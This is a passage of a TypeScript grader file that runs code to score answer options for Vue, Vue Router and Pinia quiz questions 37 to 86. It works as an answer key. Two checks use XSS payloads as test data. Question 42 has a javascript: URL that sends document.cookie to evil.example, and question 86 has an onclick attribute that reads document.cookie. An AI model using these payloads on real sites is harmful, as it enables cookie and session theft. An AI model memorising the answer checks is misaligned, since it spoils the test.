        await lazyOnFirstVisit(forms[2], answers[2]),
        await lazyOnFirstVisit(forms[3], answers[3]),
      );
    },

    // Question 37: a directive on a component with two root nodes is ignored, with a warning.
    37: async () => {
      const { component: Fields } = await sfc(section(questionCode(37), 'Fields.vue'));
      const lines = await consoleLines(() =>
        mountApp({
          components: { Fields },
          directives: { focus: { mounted: (el: Element) => console.log('focus', el.tagName) } },
          template: '<Fields v-focus />',
        }),
      );
      const warned = lines.includes('warning');
      const focusLines = lines.filter((l) => l.startsWith('focus'));
      const [, b, c, d] = pool[36].answers.map((x) => lines.join(', ') === listedLines(x.content).join(', '));
      return truths(warned && focusLines.length === 0, b, c, d);
    },

    // Question 38: isCustomElement in app.config reaches the runtime compiler only.
    38: async () => {
      const setting = (app: App) => {
        app.config.compilerOptions.isCustomElement = (tag: string) => tag.startsWith('ion-');
      };
      const template = '<ion-button>Go</ion-button>';
      const runtime = await captureConsole(() => mountApp({ template }, setting));
      const { code } = compileTemplate({ source: template, filename: 'App.vue', id: 'app' });
      const { render } = (await runModule(
        `${code.replace('export function render', 'function render')}\nreturn { render }`,
      )) as {
        render: () => unknown;
      };
      const built = await captureConsole(() => mountApp({ render }, setting));
      const unresolved = (w: string[]) =>
        w.some((line) => line.includes('Failed to resolve component: ion-button'));
      const element = runtime.result.el.querySelector('ion-button');
      return truths(
        runtime.result.app.component('ion-button') !== undefined,
        element !== null && !unresolved(runtime.warnings),
        unresolved(built.warnings),
        element === null,
      );
    },

    // Question 39: a falsy scrollBehavior result leaves the scroll position alone; savedPosition is set
    // only on back and forward, and `behavior` changes only how the page scrolls.
    39: async () => {
      const scrollsFor = async (body: string) => {
        const calls: ScrollToOptions[] = [];
        const { scrollTo } = window;
        window.scrollTo = ((options: ScrollToOptions) => void calls.push(options)) as typeof scrollTo;
        try {
          const scrollBehavior = (await runModule(
            `return (to, from, savedPosition) => { ${body} }`,
          )) as RouterScrollBehavior;
          const router = createRouter({
            history: createWebHistory(),
            routes: [{ path: '/:page(.*)*', component: { render: () => null } }],
            scrollBehavior,
          });
          const settled = () => new Promise((resolve) => setTimeout(resolve, 10));
          await router.push('/shoes/42');
          await settled();
          const before = calls.length;
          await router.push('/shoes/42?tab=details');
          await settled();
          const afterTabSwitch = calls.length;
          await router.push('/shoes/43');
          await settled();
          return {
            keepsOnTabSwitch: afterTabSwitch === before,
            topOnNewPage: calls.length === afterTabSwitch + 1 && calls.at(-1)?.top === 0,
          };
        } finally {
          window.scrollTo = scrollTo;
        }
      };
      const outcomes: { keepsOnTabSwitch: boolean; topOnNewPage: boolean }[] = [];
      for (const body of answerCodes(39)) outcomes.push(await scrollsFor(body));
      return truths(...(outcomes.map((o) => o.keepsOnTabSwitch && o.topOnNewPage) as Truths));
    },

    // Question 40: v-bind() in CSS becomes a hashed custom property, set on the root and kept current.
    40: async () => {
      // Vue's build for Node leaves CSS variables to the server renderer; the browser build sets them.
      const { useCssVars } = (await import(
        // @ts-expect-error the browser build of the DOM runtime ships no declaration file of its own
        '@vue/runtime-dom/dist/runtime-dom.esm-bundler.js'
      )) as typeof vue;
      const { component, css } = await sfc(questionCode(40), { vue: { ...vue, useCssVars } });
      const { el, vm, app } = mountApp(component);
      const root = el.firstElementChild as HTMLElement;
      const property = Array.from({ length: root.style.length }, (_, i) => root.style.item(i)).find((name) =>
        name.startsWith('--'),
      );
      const first = property ? root.style.getPropertyValue(property) : '';
      (vm.theme as { color: string }).color = 'navy';
      await nextTick();
      const later = property ? root.style.getPropertyValue(property) : '';
      app.unmount();
      const viaVariable =
        property !== undefined &&
        css.includes(`var(${property.replace(/\./g, '\\.')})`) &&
        first === 'tomato';
      return truths(css.includes('tomato'), viaVariable, later === 'navy', !viaVariable);
    },

    // Question 41: onActivated and onDeactivated of a descendant of the cached component.
    41: async () => {
      const log: string[] = [];
      const Widget = defineComponent({
        setup() {
          onActivated(() => log.push('activated'));
          onDeactivated(() => log.push('deactivated'));
          return () => h('span', 'widget');
        },
      });
      const PageWithWidget = defineComponent({ setup: () => () => h('div', [h(Widget)]) });
      const Other = { template: '<p>other</p>' };
      const showPage = ref(true);
      mountApp({
        setup: () => ({ showPage, Page: PageWithWidget, Other }),
        template: questionCode(41),
      });
      showPage.value = false;
      await nextTick();
      showPage.value = true;
      await nextTick();
      const seen = log.join(', ');
      return truths(
        seen === '',
        seen === 'deactivated, activated',
        seen === 'activated, deactivated, activated',
        seen === 'activated, deactivated',
      );
    },

    // Question 42: a bound href is rendered as given, javascript: URLs included.
    42: async () => {
      const website = "javascript:fetch('//evil.example/?c='+document.cookie)";
      const { warnings, result } = await captureConsole(() =>
        mountApp({ setup: () => ({ profile: { website } }), template: questionCode(42) }),
      );
      const href = result.el.querySelector('a')!.getAttribute('href');
      return truths(
        href === website && warnings.length === 0,
        href !== website && href !== null && href.includes('%'),
        href === website && warnings.length > 0,
        href !== null && href.startsWith('unsafe:'),
      );
    },

    // Question 43: a getter that uses another store depends on that store's state.
    43: async () => {
      setActivePinia(createPinia());
      const { logs } = await captureConsole(() => runModule(questionCode(43)));
      const seen = `\`${logs[0]}\`, then \`${logs[1]}\``;
      const [a, b, c, d] = pool[42].answers.map((x) => x.content.split(', because')[0]);
      return truths(seen === a, seen === b, seen === c, seen === d);
    },

    // Question 44: where hasInjectionContext() lets inject() read an app-level provide.
    44: async () => {
      const useLocale = (await runModule(questionCode(44), {}, 'return useLocale')) as () => string;
      const seen: Record<string, string> = {};
      await captureConsole(async () => {
        const { el } = mountApp(
          defineComponent({
            setup() {
              seen.setup = useLocale();
              setTimeout(() => (seen.timer = useLocale()), 0);
              return () => h('button', { onClick: () => (seen.click = useLocale()) }, 'go');
            },
          }),
          (app) => {
            app.provide('locale', 'fr');
            app.use({ install: () => (seen.install = useLocale()) });
          },
        );
        el.querySelector('button')!.click();
        await new Promise((resolve) => setTimeout(resolve, 5));
      });
      return truths(seen.click === 'fr', seen.install === 'fr', seen.timer === 'fr', seen.setup === 'fr');
    },

    // Question 45: :deep() moves the scope attribute in front of itself.
    45: () => {
      const { code } = compileStyle({
        source: questionCode(45),
        filename: 'Check.vue',
        id: 'data-v-f3f3eg9',
        scoped: true,
      });
      const selector = selectorsOf(code)[0];
      const [a, b, c, d] = answerCodes(45).map((x) => x.split('`')[0]);
      return truths(selector === a, selector === b, selector === c, selector === d);
    },

    // Question 47: a navigation's state is kept with its history entry; extra params are discarded, a
    // location has no meta, and a query turns the object into a string.
    47: async () => {
      const p = { id: 7, name: 'Lamp' };
      const seen: unknown[] = [];
      for (const answer of pool[46].answers) {
        const [navigation, read] = inlineCodes(answer.content);
        const router = await pageRouter({ path: '/products/:id', name: 'product' });
        await captureConsole(() => runModule(`await ${navigation}`, {}, '', { router, p }));
        seen.push(
          await runModule(`return ${read}`, {}, '', {
            route: router.currentRoute.value,
            history: router.options.history,
          }),
        );
      }
      return withObserved(truths(...(seen.map((value) => value === p) as Truths)), {
        A: [String(seen[0])],
        C: [String(seen[2])],
        D: [String(seen[3])],
      });
    },

    // Question 48: a wrapper that forwards every slot, with its props, to the component it wraps.
    48: async () => {
      const BaseTable = { template: '<slot name="head" title="Q3" /><slot />' };
      const code = questionCode(48);
      const { component: SortableTable } = await sfc(
        `<script setup>\nimport BaseTable from './BaseTable.vue'\n</script>\n${section(code, 'SortableTable.vue')}`,
        { './BaseTable.vue': BaseTable },
      );
      let text = '';
      let threw = false;
      try {
        text = mountApp({
          components: { SortableTable },
          template: section(code, 'a page'),
        }).el.textContent!.trim();
      } catch {
        threw = true;
      }
      const [a, b, c] = answerCodes(48).map((x) => x.split('`')[0]);
      return truths(text === a, text === b, text === c, threw || text === '');
    },

    // Question 49: the order of unmount hooks of a parent and its child on app.unmount().
    49: async () => {
      const log: string[] = [];
      const logged = (name: string) => {
        onBeforeUnmount(() => log.push(`${name} before`));
        onUnmounted(() => log.push(`${name} unmounted`));
      };
      const Child = defineComponent({ setup: () => (logged('Child'), () => h('span')) });
      const Parent = defineComponent({ setup: () => (logged('Parent'), () => h('div', [h(Child)])) });
      mountApp(Parent).app.unmount();
      const seen = log.join(', ');
      const orders = answerCodes(49).map((a) => a.replace(/`/g, ''));
      return truths(seen === orders[0], seen === orders[1], seen === orders[2], seen === '');
    },

    // Question 50: wrapper.vm reaches a <script setup> binding that is not exposed, unwrapped.
    50: async () => {
      const { component: Counter } = await sfc(
        "<script setup>\nimport { ref } from 'vue'\nconst count = ref(0)\n</script>\n<template><p>{{ count }}</p></template>",
      );
      let value: unknown;
      let threw = false;
      try {
        const wrapper = mount(Counter);
        value = (wrapper.vm as unknown as { count: unknown }).count;
        wrapper.unmount();
      } catch {
        threw = true;
      }
      return truths(value === undefined, isRef(value), threw, value === 0);
    },

    // Question 51: v-bind="object" and an attribute of the same name merge in the order written.
    51: () => {
      const types = answerCodes(51).map((template) => {
        const el = document.createElement('div');
        createApp({ template, data: () => ({ config: { type: 'submit', class: 'primary' } }) }).mount(el);
        return el.querySelector('button')?.getAttribute('type');
      });
      const rendered = types.map((type) => `type="${type}"`);
      return withObserved(truths(...(types.map((type) => type === 'button') as [boolean, boolean, boolean, boolean])), {
        A: [rendered[0]],
        C: [rendered[2]],
        D: [rendered[3]],
      });
    },

    // Question 52: which declaration makes defineComponent() check a custom option's value.
    52: () => {
      const page = questionCode(52).replace('// Page.ts\n', '');
      const wrong = page.replace("page: 'home'", 'page: 42');
      const rejectsOnlyTheWrongValue = (declaration: string, i: number) => {
        const errors = typeErrors({
          [`custom${i}.d.ts`]: declaration,
          [`right${i}.ts`]: page,
          [`wrong${i}.ts`]: wrong,
        });
        return errors[`right${i}.ts`].length === 0 && errors[`wrong${i}.ts`].length > 0;
      };
      return truths(...(answerCodes(52).map(rejectsOnlyTheWrongValue) as Truths));
    },

    // Question 53: which scoped rule reaches markup a library appends to <body>.
    53: async () => {
      const reaches = async (rule: string) => {
        const { component, css } = await sfc(`<template><p>notices</p></template>\n<style scoped>\n${rule}\n</style>`);
        const { app } = mountApp(component);
        const toast = document.createElement('div');
        toast.className = 'toast';
        document.body.appendChild(toast);
        const selector = selectorsOf(css)[0];
        let matched = false;
        try {
          matched = toast.matches(selector);
        } catch {
          matched = false;
        }
        app.unmount();
        toast.remove();
        return matched;
      };
      const rules = answerCodes(53);
      return truths(await reaches(rules[0]), await reaches(rules[1]), await reaches(rules[2]), await reaches(rules[3]));
    },

    // Question 54: a detached scope survives the stop of the scope it was created in.
    54: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(54)));
      const seen = logs.join(', ');
      const [a, b, c, d] = answerCodes(54).map((x) => x.replace(/`/g, ''));
      return truths(seen === a, seen === b, seen === c, seen === d);
    },

    // Question 55: what a test has to pass so that inject('user') finds a user.
    55: async () => {
      const Greeting = { setup: () => ({ user: vue.inject('user', undefined) }), template: '<p>Hello {{ user?.name }}</p>' };
      const shows = async (mountIt: () => ReturnType<typeof mount>) => {
        let text = '';
        await captureConsole(() => {
          try {
            const wrapper = mountIt();
            text = wrapper.text();
            wrapper.unmount();
          } catch {
            text = '';
          }
        });
        return text === 'Hello Ada';
      };
      const user = { name: 'Ada' };
      return truths(
        await shows(() => mount(Greeting, { props: { user } })),
        await shows(() => {
          vue.provide('user', user);
          return mount(Greeting);
        }),
        await shows(() =>
          mount(Greeting, { global: { plugins: [{ install: (app: App) => void app.provide('user', user) }] } }),
        ),
        await shows(() => mount(Greeting, { global: { provide: { user } } })),
      );
    },

    // Question 56: mapStores() names each store after its id with the suffix Store.
    56: async () => {
      setActivePinia(createPinia());
      let threw = false;
      const { logs } = await captureConsole(async () => {
        try {
          const component = (await runModule(questionCode(56), {}, '', { mapStores })) as Component;
          mountApp({ ...component, template: '<p />' }, (app) => app.use(createPinia()));
        } catch {
          threw = true;
        }
      });
      const [a, b, , d] = answerCodes(56).map((x) => x.split('`')[1] ?? x);
      return truths(logs[0] === a, logs[0] === b, threw, logs[0] === d);
    },

    // Question 57: a child's own state change re-renders the child only.
    57: async () => {
      const log: string[] = [];
      const Counter = {
        setup() {
          const count = ref(0);
          vue.onUpdated(() => log.push('counter updated'));
          return { count };
        },
        template: '<button @click="count++">{{ count }}</button>',
      };
      const { el } = mountApp({
        components: { Counter },
        setup: () => vue.onUpdated(() => log.push('parent updated')),
        template: '<Counter />',
      });
      el.querySelector('button')!.click();
      await nextTick();
      const seen = log.join(', ');
      return truths(
        seen === 'counter updated, parent updated',
        seen === 'parent updated, counter updated',
        seen === '',
        seen === 'counter updated',
      );
    },

    // Question 58: typed emits of the Options API check event names and payloads.
    58: () => {
      const component = questionCode(58);
      const calls = answerCodes(58);
      const errors = typeErrors(
        Object.fromEntries(
          calls.map((call, i) => [`emit${i}.ts`, component.replace('// one of the calls below', call)]),
        ),
      );
      const [a, b, c, d] = calls.map((_, i) => errors[`emit${i}.ts`].length === 0);
      return truths(a, b, c, d);
    },

    // Question 59: which clock composable cleans up in components and scopes and stays silent elsewhere.
    59: async () => {
      const sound = async (code: string) => {
        const cleared: unknown[] = [];
        const { setInterval: realSet, clearInterval: realClear } = globalThis;
        Object.assign(globalThis, { setInterval: () => 1, clearInterval: (id: unknown) => void cleared.push(id) });
        try {
          const useClock = (await runModule(code, {}, 'return useClock')) as () => Ref<number>;
          const { warnings } = await captureConsole(() => {
            const { app } = mountApp({
              setup() {
                useClock();
                return () => null;
              },
            });
            app.unmount();
            const scope = effectScope();
            scope.run(() => useClock());
            scope.stop();
            useClock();
          });
          return cleared.length === 2 && warnings.length === 0;
        } finally {
          Object.assign(globalThis, { setInterval: realSet, clearInterval: realClear });
        }
      };
      const [a, b, c, d] = answerCodes(59);
      return truths(await sound(a), await sound(b), await sound(c), await sound(d));
    },

    // Question 60: destructuring with a default in the v-for alias, and the index.
    60: async () => {
      let text = '';
      try {
        const { component } = await sfc(questionCode(60));
        text = [...mountApp(component).el.querySelectorAll('li')].map((li) => li.textContent!.trim()).join(' and ');
      } catch {
        text = '';
      }
      const [a, b, c] = pool[59].answers.map((x) => x.content.split(', because')[0].replace(/`/g, ''));
      return truths(text === a, text === b, text === c, text === '');
    },

    // Question 61: linkExactActiveClass renames only the exact-active class.
    61: async () => {
      const router = createRouter({
        history: createMemoryHistory(),
        routes: [{ path: '/docs', component: Page }],
        linkExactActiveClass: 'is-current',
      });
      await router.push('/docs');
      const { el } = mountApp({ components: { RouterLink }, template: questionCode(61, 1) }, (app) => app.use(router));
      await nextTick();
      const [first] = [...el.querySelectorAll('a')];
      const classes = first.className;
      return truths(
        classes === 'router-link-active is-current',
        classes === 'is-current',
        classes === 'router-link-active router-link-exact-active',
        classes === 'open is-current',
      );
    },

    // Question 62: a Map inside reactive() or ref() tracks keys(), set() and delete(); a shallow ref or a
    // raw map does not.
    62: async () => {
      const lists: string[][] = [];
      for (const line of answerCodes(62)) {
        const seats = (await runModule(line, {}, 'return seats')) as Map<string, string> | Ref<Map<string, string>>;
        const map = () => (isRef(seats) ? seats.value : seats);
        map().set('A1', 'Ada');
        const taken = vue.computed(() => [...map().keys()].join(','));
        const seen = [taken.value];
        map().set('A2', 'Grace');
        seen.push(taken.value);
        map().delete('A1');
        seen.push(taken.value);
        lists.push(seen);
      }
      return withObserved(truths(...(lists.map((l) => l.join(' | ') === 'A1 | A1,A2 | A2') as Truths)), {
        C: [lists[2][1]],
        D: [lists[3][1]],
      });
    },

    // Question 64: trigger() with a key modifier or with event properties.
    64: async () => {
      const runs = async (fire: (input: ReturnType<ReturnType<typeof mount>['get']>) => Promise<void>) => {
        let submitted = 0;
        const wrapper = mount({
          setup: () => ({ submit: () => submitted++ }),
          template: '<input @keydown.enter="submit" />',
        });
        await captureConsole(() => fire(wrapper.get('input')).catch(() => undefined));
        wrapper.unmount();
        return submitted === 1;
      };
      return truths(
        await runs((input) => input.trigger('keydown.enter')),
        await runs((input) => input.trigger('keydown', { key: 'Enter' })),
        await runs((input) => input.trigger('keydown', 'Enter' as never)),
        await runs((input) => input.trigger('enter')),
      );
    },

    // Question 65: isProxy() and isShallow() of a ref, its value and a shallow reactive array.
    65: async () => {
      const results = (await runModule(
        `${questionCode(65)}\nreturn [${answerCodes(65).join(', ')}]`,
      )) as boolean[];
      return truths(results[0], results[1], results[2], results[3]);
    },

    // Question 66: a capturing listener of an ancestor runs before the target's own listener.
    66: async () => {
      const { component } = await sfc(questionCode(66));
      const { el } = mountApp(component);
      // Vue ignores an event for listeners attached in the same millisecond as the event's first handler
      // ran; a user's click always comes later than the mount.
      await new Promise((resolve) => setTimeout(resolve, 2));
      const { logs } = await captureConsole(() => el.querySelector('button')!.click());
      const seen = logs.join(', ');
      const [a, b, c, d] = answerCodes(66).map((x) => x.split(':')[0].replace(/`/g, ''));
      return truths(seen === a, seen === b, seen === c, seen === d);
    },

    // Question 67: toRef() of a getter reads through and has no setter.
    67: async () => {
      let error: unknown;
      const { logs } = await captureConsole(() => runModule(questionCode(67)).catch((e) => (error = e)));
      const seen = logs.join(', ');
      return truths(
        seen === 'Draft, Edited',
        seen === 'Final, Edited',
        seen === 'Final' && error instanceof TypeError,
        error !== undefined && logs.length === 0,
      );
    },

    // Question 68: a function passed as slot prop changes the child's state from the parent's content.
    68: async () => {
      const code = questionCode(68);
      const { component: Disclosure } = await sfc(section(code, 'Disclosure.vue'));
      let text = '';
      let threw = false;
      try {
        const { el } = mountApp({ components: { Disclosure }, template: section(code, 'Parent.vue').replace(/<\/?template>/g, '') });
        el.querySelector('button')!.click();
        await nextTick();
        text = el.textContent!.replace(/\s+/g, '');
      } catch {
        threw = true;
      }
      return truths(text === 'More', threw, text === 'MoreDetails', text === 'More');
    },

    // Question 69: mapState() is read-only; assigning warns and leaves the store alone.
    69: async () => {
      const useCounterStore = defineStore('counter69', { state: () => ({ count: 5 }) });
      let threw = false;
      const pinia = createPinia();
      const { warnings, result } = await captureConsole(async () => {
        const component = (await runModule(questionCode(69), {}, '', { mapState, useCounterStore })) as Component;
        const { root } = mountApp({ ...component, template: '<p>{{ count }}</p>' }, (app) => app.use(pinia));
        try {
          (root as unknown as { reset: () => void }).reset();
        } catch {
          threw = true;
        }
        return root;
      });
      void result;
      setActivePinia(pinia);
      const store = useCounterStore();
      const readonlyWarning = warnings.some((w) => w.includes('readonly'));
      return truths(store.count === 0, false, readonlyWarning && store.count === 5, threw);
    },

    // Question 70: a redirect function or a named redirect keeps the post; a redirect string is taken
    // literally, and an alias keeps the old URL.
    70: async () => {
      const Article = { template: '<h1>{{ $route.params.slug }}</h1>' };
      const landed: string[] = [];
      for (const record of answerCodes(70)) {
        const extra = (await runModule(`return ${record}`, {}, '', { Article })) as RouteRecordRaw;
        const router = createRouter({
          history: createMemoryHistory(),
          routes: [{ path: '/articles/:slug', name: 'article', component: Article }, extra],
        });
        await captureConsole(() => router.push('/blog/hello'));
        landed.push(router.currentRoute.value.fullPath);
      }
      return withObserved(truths(...(landed.map((path) => path === '/articles/hello') as Truths)), {
        C: [landed[2]],
        D: [landed[3]],
      });
    },

    // Question 71: a kebab-case name reaches a camelCase prop from a template or from h(); a name whose
    // case the browser has lowered matches nothing and falls through.
    71: async () => {
      const Greeting = { props: { greetingMessage: String }, template: '<p>{{ greetingMessage }}</p>' };
      const rendered: { text: string; attributes: string }[] = [];
      for (const answer of pool[70].answers) {
        const code = inlineCodes(answer.content)[0];
        let el: HTMLElement;
        if (answer.content.startsWith('In an in-DOM template')) {
          el = document.createElement('div');
          el.innerHTML = code;
          document.body.appendChild(el);
          createApp({ components: { Greeting } }).mount(el);
        } else if (answer.content.startsWith('In a render function')) {
          const render = (await runModule(`return () => ${code}`, {}, '', { Greeting })) as () => vue.VNode;
          el = mountApp({ render }).el;
        } else {
          el = mountApp({ components: { Greeting }, template: code }).el;
        }
        const p = el.querySelector('p')!;
        rendered.push({ text: p.textContent ?? '', attributes: p.getAttributeNames().join(' ') });
      }
      return withObserved(truths(...(rendered.map((r) => r.text === 'Hello') as Truths)), {
        B: [rendered[1].attributes],
        D: [rendered[3].attributes],
      });
    },

    // Question 72: $watch() takes a property path or a getter; a value passed in is read as a path, and a
    // path to an object is not deep.
    72: async () => {
      const counts: number[] = [];
      for (const line of answerCodes(72)) {
        let searches = 0;
        const Panel = (await runModule(questionCode(72).replace('// the line goes here', line))) as Component;
        const panel = defineComponent({
          ...(Panel as object),
          methods: { search: () => void searches++ },
          template: '<p>{{ filters.category }}</p>',
        });
        const { root, app } = mountApp(panel);
        const { filters } = root as { filters: { category: string; sort: string } };
        filters.category = 'music';
        await nextTick();
        filters.sort = 'name';
        await nextTick();
        app.unmount();
        counts.push(searches);
      }
      return truths(...(counts.map((c) => c === 1) as Truths));
    },

    // Question 73: an imported props type is resolved into runtime props.
    73: () => {
      const types = "export interface ButtonProps { label: string; size?: 'sm' | 'lg' }";
      const source = questionCode(73);
      const { descriptor } = parse(source, { filename: '/src/Button.vue' });
      let code = '';
      let failed = false;
      try {
        code = compileScript(descriptor, {
          id: 'button',
          fs: {
            fileExists: (file: string) => file === '/src/types.ts',
            readFile: (file: string) => (file === '/src/types.ts' ? types : undefined),
          },
        }).content;
      } catch {
        failed = true;
      }
      const declared = /label: \{ type: String, required: true \}/.test(code) && /size: \{ type: String, required: false \}/.test(code);
      let bothRefused = false;
      try {
        compileScript(parse(source.replace('defineProps<ButtonProps>()', 'defineProps<ButtonProps>(ButtonProps)'), { filename: '/src/Button.vue' }).descriptor, { id: 'button' });
      } catch {
        bothRefused = true;
      }
      return truths(declared, failed, !failed && !declared, failed && !bothRefused);
    },

    // Question 74: useHost() and useShadowRoot() in a custom element, and outside one.
    74: async () => {
      const UserCard = (await runModule(`${questionCode(74)}\nreturn UserCard`)) as Component;
      const name = `user-card-${Date.now()}`;
      customElements.define(name, vue.defineCustomElement(UserCard as never));
      const { logs } = await captureConsole(async () => {
        document.body.appendChild(document.createElement(name));
        await nextTick();
      });
      const { logs: plainLogs } = await captureConsole(() => mountApp(UserCard));
      return truths(
        logs[0] === `${name.toUpperCase()} open`,
        logs[0]?.endsWith('undefined') ?? false,
        plainLogs[0] === 'undefined undefined',
        logs[0] === 'P open',
      );
    },

    // Question 75: $el of a fragment is a placeholder text node.
    75: async () => {
      let threw = false;
      const { logs } = await captureConsole(async () => {
        try {
          mountApp((await runModule(`return ${questionCode(75).replace('export default ', '')}`)) as Component);
        } catch {
          threw = true;
        }
      });
      const [a, b, c, d] = answerCodes(75).map((x) => x.split('`')[0]);
      return truths(...([a, b, c, d].map((shown) => !threw && logs[0] === shown) as Truths));
    },

    // Question 76: which setting makes Vue record performance marks for component rendering.
    76: () => {
      // The window here has no User Timing API; record what Vue asks of it instead.
      const measures: string[] = [];
      const timing = window.performance as unknown as Record<string, unknown>;
      const saved = {
        mark: timing.mark,
        measure: timing.measure,
        clearMarks: timing.clearMarks,
        clearMeasures: timing.clearMeasures,
      };
      Object.assign(timing, {
        mark: () => undefined,
        measure: (name: string) => void measures.push(name),
        clearMarks: () => undefined,
        clearMeasures: () => undefined,
      });
      const traced = (configure: (app: App) => void) => {
        measures.length = 0;
        const { app } = mountApp(Page, configure);
        app.unmount();
        return measures.some((name) => /render|patch|init/.test(name));
      };
      try {
        return truths(
          traced((app) => (app.config.performance = true)),
          traced((app) => Object.assign(app.config, { devtools: true })),
          traced((app) => (app.config.warnHandler = (message) => void performance.mark(message))),
          traced((app) => (app.config.compilerOptions.whitespace = 'preserve')),
        );
      } finally {
        Object.assign(timing, saved);
      }
    },

    // Question 77: a multiple select keeps :value's type, and .number converts each value; option text
    // is a string, and without multiple the model holds one value.
    77: async () => {
      const colours = [
        { id: 1, name: 'Red' },
        { id: 2, name: 'Green' },
        { id: 3, name: 'Blue' },
      ];
      const picked: string[] = [];
      for (const template of answerCodes(77)) {
        const selected = ref<unknown>([]);
        const { el } = mountApp({ setup: () => ({ colours, selected }), template });
        const select = el.querySelector('select')!;
        for (const index of [0, 2]) {
          if (!select.multiple) [...select.options].forEach((option) => (option.selected = false));
          select.options[index].selected = true;
          select.dispatchEvent(new window.Event('change'));
          await nextTick();
        }
        picked.push(JSON.stringify(selected.value));
      }
      return withObserved(truths(...(picked.map((p) => p === '[1,3]') as Truths)), {
        C: [picked[2]],
        D: [picked[3]],
      });
    },

    // Question 78: a real router in a test, waited for with isReady().
    78: async () => {
      const code = questionCode(78);
      let passed = false;
      let failure = '';
      await captureConsole(async () => {
        const test = (_name: string, body: () => Promise<void>) => body();
        const expect = (actual: unknown) => ({
          toBe: (expected: unknown) => {
            if (actual !== expected) throw new Error(`${String(actual)}`);
          },
        });
        try {
          await runModule(code, {}, '', { createRouter, createMemoryHistory, mount, test, expect });
          passed = true;
        } catch (error) {
          failure = (error as Error).message;
        }
      });
      return truths(/\$route|undefined/.test(failure), failure === 'User ', passed, !passed && failure === '');
    },

    // Question 79: useSSRContext() hands components the very context of renderToString().
    79: async () => {
      let threw = false;
      const result = (await runModule(`${questionCode(79)}\nreturn { html, ctx }`, {}, '', {
        renderToString,
        createSSRApp,
      }).catch(() => ((threw = true), undefined))) as { html: string; ctx: { title?: string } } | undefined;
      const html = result?.html;
      const title = result?.ctx.title;
      const titled = '<title>Orders</title><h1>Orders</h1>';
      return truths(
        !threw && html === '<h1>Orders</h1>' && title === undefined,
        !threw && html === '<h1>Orders</h1>' && title === 'Orders',
        !threw && html === titled && title === undefined,
        !threw && html === titled && title === 'Orders',
      );
    },

    // Question 80: a proxy sees additions, deletions, nested writes and index assignments.
    80: async () => {
      const reruns = async (change: string) => {
        const { logs } = await captureConsole(() =>
          runModule(`${questionCode(80)}\n${change}\nawait nextTick()`),
        );
        return logs.length === 2;
      };
      const [a, b, c, d] = answerCodes(80).map((x) => x.split('`')[0]);
      return truths(await reruns(a), await reruns(b), await reruns(c), await reruns(d));
    },

    // Question 81: a store takes its state from pinia.state when it is already there.
    81: async () => {
      let threw = false;
      const el = document.createElement('div');
      el.id = 'app';
      document.body.appendChild(el);
      const app = createApp(Page);
      Object.assign(window, { __pinia: '{"cart":{"items":3}}' });
      const { logs, warnings } = await captureConsole(() =>
        runModule(questionCode(81), {}, '', { app, createPinia }).catch(() => (threw = true)),
      );
      const [a, b, c] = answerCodes(81).map((x) => x.split('`')[0]);
      const warned = warnings.length > 0;
      return truths(logs[0] === a, !threw && logs[0] === b && !warned, logs[0] === c, !threw && logs[0] === b && warned);
    },

    // Question 82: slot outlets with names taken from data.
    82: async () => {
      const code = questionCode(82);
      const { component: Tabs } = await sfc(section(code, 'Tabs.vue'));
      const { el } = mountApp({ components: { Tabs }, template: section(code, 'Parent.vue').replace(/<\/?template>/g, (tag, offset, all) => (offset === 0 || offset === all.lastIndexOf('</template>') ? '' : tag)) });
      const sections = [...el.querySelectorAll('section')].map((s) => s.textContent!.trim());
      const shown = sections.join(' ');
      return truths(
        shown === 'Welcome (api) Questions',
        sections.length === 2,
        sections.length === 3 && sections.every((s) => s === ''),
        shown === '(intro) (api) (faq)',
      );
    },

    // Question 83: a missing required prop warns; the component still renders.
    83: async () => {
      const { component: UserBadge } = await sfc(section(questionCode(83), 'UserBadge.vue'));
      let threw = false;
      let html = '';
      const { warnings } = await captureConsole(() => {
        try {
          html = mountApp({ components: { UserBadge }, template: '<UserBadge />' }).el.innerHTML;
        } catch {
          threw = true;
        }
      });
      const warned = warnings.some((w) => w.includes('Missing required prop'));
      return withObserved(
        truths(
          threw,
          html === '<span>anonymous</span>' && !warned,
          html === '<span></span>' && !warned,
          html === '<span>anonymous</span>' && warned,
        ),
        { D: warned ? ['Missing required prop'] : [] },
      );
    },

    // Question 84: teleported content goes to the SSR context, not the returned HTML.
    84: async () => {
      const { component } = await sfc(questionCode(84));
      const ctx: { teleports?: Record<string, string> } = {};
      const html = await renderToString(createSSRApp(component), ctx);
      const modal = ctx.teleports?.['#modals'] ?? '';
      return truths(
        html.includes('class="modal"'),
        modal.includes('<div class="modal">Hello</div>'),
        html.includes('id="modals"'),
        html.includes('<main>Page</main>'),
      );
    },

    // Question 85: after a navigation from a menu link, only focusing the skip link moves focus to the top
    // of the page; blurring leaves it on the body, scrolling and a tabindex leave it on the link.
    85: async () => {
      const places: string[] = [];
      for (const line of answerCodes(85)) {
        const router = createRouter({
          history: createMemoryHistory(),
          routes: [
            { path: '/', component: Page },
            { path: '/about', component: Page },
          ],
        });
        await router.push('/');
        const { app, el } = mountApp(
          {
            components: { RouterLink, RouterView },
            setup() {
              const route = useRoute();
              const skipLink = ref<HTMLElement | null>(null);
              const given = { route, skipLink, watch, window: { scrollTo: () => undefined }, document };
              void runModule(questionCode(85).replace('// the line goes here', line), {}, '', given);
              return { skipLink };
            },
            template:
              '<a ref="skipLink" href="#main">Skip to main content</a><nav><RouterLink to="/about">About</RouterLink></nav><main id="main"><RouterView /></main>',
          },
          (a) => a.use(router),
        );
        const menuLink = el.querySelector('nav a') as HTMLElement;
        menuLink.focus();
        menuLink.click();
        await router.isReady();
        await new Promise((resolve) => setTimeout(resolve, 0));
        await nextTick();
        const active = document.activeElement;
        places.push(active === menuLink ? 'menu link' : active === document.body ? 'body' : (active?.textContent ?? ''));
        app.unmount();
        el.remove();
      }
      return withObserved(truths(...(places.map((p) => p === 'Skip to main content') as Truths)), {
        B: places[1] === 'body' ? ['document body'] : [places[1]],
        C: places[2] === 'menu link' ? ['stays on the menu link'] : [places[2]],
        D: places[3] === 'menu link' ? ['stays on the menu link'] : [places[3]],
      });
    },

    // Question 86: an onclick key from user data is rendered as an inline handler attribute, which the
    // browser runs on a click.
    86: async () => {
      const savedAttributes = JSON.parse('{ "onclick": "alert(document.cookie)" }');
      const { el } = mountApp({ setup: () => ({ savedAttributes }), template: questionCode(86) });
      const button = el.querySelector('button')!;
      // Vue keeps the listeners it adds on the element, by event name.
      const vueListener = (button as unknown as { _vei?: Record<string, unknown> })._vei?.onClick;
